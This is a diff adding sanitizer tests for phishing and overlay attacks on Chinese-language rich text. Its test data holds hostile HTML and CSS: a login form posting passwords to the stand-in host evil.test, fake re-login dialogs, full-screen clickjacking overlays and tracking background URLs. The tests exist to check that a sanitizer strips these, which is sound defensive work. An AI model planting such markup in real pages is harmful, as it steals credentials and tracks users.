@@ -59,6 +59,45 @@ describe('sanitizeHtml against hostile rich text', () => {
   });
 });
 
+describe('sanitizeHtml against phishing and overlays', () => {
+  it.each([
+    ['form posting to a foreign site', '<form action="https://evil.test/login" method="post"><input name="pwd" type="password"><button>登录</button></form><p>正文</p>'],
+    ['controls outside a form', '<input type="text" value="账号"><select><option>A</option></select><textarea>说明</textarea><p>正文</p>'],
+    ['control tied to a form by id', '<button form="f1" formaction="https://evil.test">提交</button><p>正文</p>'],
+    ['popover over the page', '<div popover="manual" id="x">假弹窗</div><a popovertarget="x">打开</a><p>正文</p>'],
+    ['dialog element', '<dialog open>请重新登录</dialog><p>正文</p>'],
+  ])('%s: no form, control or top-layer element is left', (_n, hostile) => {
+    const root = dom(hostile);
+    expect(root.querySelector('form, input, button, select, option, textarea, dialog, [popover], [popovertarget], [form], [formaction]')).toBeNull();
+    expect(root.textContent).toContain('正文');
+  });
+
+  it.each([
+    ['a fixed full-screen link', 'position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999'],
+    ['an absolute link', 'position: absolute; inset: 0'],
+    ['sticky positioning', 'position:sticky;top:0'],
+    ['fixed hidden by case and escapes', 'POSITION: \\66 ixed; Z-INDEX: 10'],
+    ['negative margins covering the page', 'display:block;margin:-2000px 0 0 -2000px;width:5000px;height:5000px'],
+    ['a negative side margin', 'margin-top: -100vh'],
+    ['a giant transform', 'transform: scale(80)'],
+    ['relative offsets', 'position: relative; top: -500px'],
+    ['a foreign background', 'background:url(https://evil.test/track.png)'],
+    ['a quoted background image', 'background-image: url("//evil.test/x.png")'],
+    ['an image-set', 'background-image: image-set("https://evil.test/x.png" 1x)'],
+  ])('%s: nothing that lifts or loads stays in the style', (_n, style) => {
+    const root = dom(`<p><a href="https://evil.test" style="${style}">立即领取</a>正文</p>`);
+    const kept = (root.querySelector('a')?.getAttribute('style') ?? '').toLowerCase();
+    expect(kept).not.toMatch(/fixed|absolute|sticky|inset|top|left|z-index|transform|url|image-set|-\d/);
+    expect(root.querySelector('a')?.getAttribute('target')).toBe('_blank');
+  });
+
+  it('keeps the harmless part of a style, in flow, and pictures with web addresses', () => {
+    const root = dom('<p style="position:relative;color:#209354;margin:0 0 8px;text-align:center;z-index:5">正文</p><img src="https://cdn.test/chart.png">');
+    expect(root.querySelector('p')?.getAttribute('style')).toBe('position: relative; color: #209354; margin: 0 0 8px; text-align: center');
+    expect(root.querySelector('img')?.getAttribute('src')).toBe('https://cdn.test/chart.png');
+  });
+});
+
 describe('sanitizeHtml keeps ordinary rich text', () => {
   it('keeps formatting, tables, inline colours and raster data pictures', () => {
     const html =
